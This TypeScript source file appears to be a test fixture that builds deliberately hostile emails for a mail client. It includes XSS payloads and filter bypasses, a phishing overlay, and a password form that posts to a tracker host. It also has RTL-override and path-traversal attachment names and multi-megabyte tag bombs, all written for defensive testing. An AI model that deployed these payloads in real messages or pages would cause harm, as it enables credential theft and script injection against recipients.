/*
 * Builds a fixed table of awkward letters for one recipient: markup that loads, runs, submits or
 * covers things, oversized bodies, misleading names, and fields left empty. A table entry holds
 * only what sets it apart, and hostileLetters fills in the rest. Bodies and attachment bytes are
 * functions, so the large ones take up memory only once somebody asks for them. The dates come
 * from the caller, who is given a letter's place in the table.
 */
import type { Address, Content, Enclosure, Letter } from './Mailbox.ts'

const tracker = 'https://tracker.harbour-books.net'

const file = (filename: string, contentType: string, size: number): Enclosure => ({
  filename,
  contentType,
  size,
  // The 25-byte text is repeated until size is reached, whatever content type is declared: 400
  // bytes hold it 16 times, and size 0 gives an empty buffer.
  bytes: () => Buffer.alloc(size, '<script>alert(1)</script>'),
})

interface Trick {
  subject: string
  from?: Address[]
  content: () => Content
  enclosures?: Enclosure[]
  undated?: boolean
}

/**
 * Takes source as a function so that megabytes of repeated tags are joined on a content() call and
 * not when the module loads.
 */
const html = (text: string, source: () => string) => () => ({ text, html: source() })

/** What strangers send: each of these mails tries something that no mail may do. */
const tricks: Trick[] = [
  {
    subject: '您的奖品在等您',
    content: html(
      '您的奖品在等您',
      () => `<base href="${tracker}/"><meta http-equiv="refresh" content="0;url=${tracker}/page">
<link rel="stylesheet" href="${tracker}/style.css"><style>@import "${tracker}/more.css"; body { background: red }</style>
<script>top.document.title = 'taken over'</script><scr<script></script>ipt>top.document.title = 'taken over'</script>
<img src="${tracker}/x.png" onerror="top.document.title = 'taken over'"><svg onload="top.document.title = 'taken over'"></svg>
<iframe src="${tracker}/frame"></iframe><video poster="${tracker}/poster.png" src="${tracker}/film.mp4" autoplay></video>
<p onclick="top.document.title = 'taken over'">您的奖品在等您。<a href="java&#9;script:alert(1)">领取</a></p>
<form action="${tracker}/form"><input name="password" type="password"><button>登录</button></form>`,
    ),
  },
  {
    subject: 'Your session has expired',
    from: [{ name: 'Pemberlo Security <security@pemberlo.com>', address: 'win@harbour-books.net' }],
    content: html(
      'Sign in again',
      () => `<div style="position:fixed;inset:0;z-index:99999;background:#fff url('${tracker}/back.png')">
<h1>Your session has expired</h1><a href="${tracker}/sign-in" style="font-size:2em">Sign in again</a>
<a href="${tracker}/self" target="_self">here</a> or <a href="${tracker}/top" target="_top">there</a></div>
<div style="background:\\75rl(${tracker}/escaped.png)">.</div><table background="${tracker}/table.png"><tr><td>.</td></tr></table>
<img srcset="${tracker}/set.png 2x" src="//tracker.harbour-books.net/scheme.png"><span data-phone-image="0">🖼</span>`,
    ),
  },
  {
    subject: 'Two megabytes of open tags',
    content: html('Tags', () => `<p>Still here</p>${'<select>'.repeat(262_144)}`),
  },
  {
    subject: 'Two megabytes of boxes in boxes',
    content: html('Boxes', () => `<p>Still here</p>${'<div><b '.repeat(233_000)}`),
  },
  {
    subject: '150 pictures',
    content: html('Pictures', () =>
      Array.from({ length: 150 }, (_, at) => `<img src="${tracker}/${at}.png" alt="Picture ${at}">`).join(
        ' ',
      ),
    ),
  },
  {
    subject: `${'很长的主题'.repeat(4000)}\u202Etxt.exe`,
    from: [{ name: `${'A'.repeat(5000)}\u202E`, address: `${'a'.repeat(240)}@harbour-books.net` }],
    // Three bytes each in UTF-8, so 900,000 bytes of plain text.
    content: () => ({ text: '无'.repeat(300_000) }),
  },
  {
    subject: 'Invoice',
    content: () => ({ text: 'Please see the invoice.' }),
    enclosures: [
      file('../../../databases/accounts.db', 'application/octet-stream', 400),
      file(`${'invoice '.repeat(60)}.pdf.html`, 'text/html', 900),
      file('photo.png', 'image/png', 600),
      file('\u202Efdp.exe', 'application/pdf', 300),
      file('', '', 0),
    ],
  },
  { subject: '', from: [], content: () => ({ text: '' }), undated: true },
]

/**
 * An empty from list survives, because ?? replaces only a missing one; the last letter therefore
 * has no sender at all. sentAt gets the table index, counted from 0, and is not called for an
 * undated letter, which lacks the key altogether. The snippet is cut from the subject, so no body
 * is built here.
 */
export const hostileLetters = (to: Address, sentAt: (number: number) => number): Letter[] =>
  tricks.map(({ subject, from, content, enclosures, undated }, at) => ({
    subject,
    from: from ?? [{ name: 'Lucky Day', address: 'win@harbour-books.net' }],
    to: [to],
    ...(!undated && { sentAt: sentAt(at) }),
    snippet: subject.slice(0, 160),
    content,
    ...(enclosures && { enclosures }),
  }))
